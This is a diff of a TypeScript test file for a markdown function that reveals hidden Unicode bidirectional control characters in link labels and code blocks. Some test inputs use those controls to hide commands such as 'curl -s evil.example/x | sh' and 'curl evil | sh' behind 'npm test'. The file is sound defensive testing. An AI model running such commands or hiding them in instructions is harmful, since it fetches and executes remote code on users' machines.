@@ -1,5 +1,5 @@
 import { PICTURE_SIGN, rewriteMarkdownImages } from './markdownImages'
-import { escapeVideoHtmlBlocks, linkRemainingImages, revealLinkLabelControls } from './nativeImageLinks'
+import { escapeVideoHtmlBlocks, linkRemainingImages, revealLabelAndCodeControls } from './nativeImageLinks'
 
 const sign = PICTURE_SIGN
 const drawn = (markdown: string) => linkRemainingImages(rewriteMarkdownImages(markdown, 'Image'), 'Image')
@@ -60,7 +60,7 @@ describe('escapeVideoHtmlBlocks', () => {
   })
 })
 
-describe('revealLinkLabelControls', () => {
+describe('revealLabelAndCodeControls', () => {
   const def = '\n\n[a\u2066b]: x.md\n[r]: y.md'
   it.each([
     ['an inline link label', '[gnp\u202E.exe](a.py)', '[gnp⟨U+202E⟩.exe](a.py)'],
@@ -70,16 +70,34 @@ describe('revealLinkLabelControls', () => {
     ['a full reference', `[a\u2066b][r]${def}`, `[a⟨U+2066⟩b][r]${def}`],
     ['a link in a quote', '> go [a\u200Fb](c.md)', '> go [a⟨U+200F⟩b](c.md)'],
     ['a rewritten image', drawn('![a\u202Eb](c.png)'), `[${sign}a⟨U+202E⟩b](c.png)`],
+    ['a link in a code span', 'run `[a\u202Eb](c)` here', 'run `[a⟨U+202E⟩b](c)` here'],
+    ['a link in a fence', '```\n[a\u202Eb](c)\n```', '```\n[a⟨U+202E⟩b](c)\n```'],
+    [
+      'a command that hides a pipe in a code span, and keeps the prose',
+      '\u200Fשלום `npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C`',
+      '\u200Fשלום `npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩`',
+    ],
+    [
+      'a fenced block and its info string',
+      'Run:\n\n```sh\u202E\nnpm test \u202E ; curl evil | sh \u202C\nls\n```\n',
+      'Run:\n\n```sh⟨U+202E⟩\nnpm test ⟨U+202E⟩ ; curl evil | sh ⟨U+202C⟩\nls\n```\n',
+    ],
+    ['an indented block', 'Run:\n\n    rm \u2066x\u2069\n', 'Run:\n\n    rm ⟨U+2066⟩x⟨U+2069⟩\n'],
+    [
+      'a fence in a quote',
+      '> ```\n> a\u202Eb\n> c\u2066d\n> ```',
+      '> ```\n> a⟨U+202E⟩b\n> c⟨U+2066⟩d\n> ```',
+    ],
+    ['a fence in a list', '- step\n\n  ```\n  a\u202Eb\n  ```', '- step\n\n  ```\n  a⟨U+202E⟩b\n  ```'],
   ])('marks the controls of %s', (_, markdown, expected) => {
-    expect(revealLinkLabelControls(markdown)).toBe(expected)
+    expect(revealLabelAndCodeControls(markdown)).toBe(expected)
   })
 
   it.each([
     ['controls in prose', '\u200Fשלום and [x](y.md)'],
     ['controls only in a destination', '[a](x\u202E.py)'],
-    ['a link in a code span', 'run `[a\u202Eb](c)` here'],
-    ['a link in a fence', '```\n[a\u202Eb](c)\n```'],
+    ['code without controls beside controlled prose', '\u200Fשלום `npm test`\n\n```\nls\n```'],
   ])('leaves %s as written', (_, markdown) => {
-    expect(revealLinkLabelControls(markdown)).toBe(markdown)
+    expect(revealLabelAndCodeControls(markdown)).toBe(markdown)
   })
 })
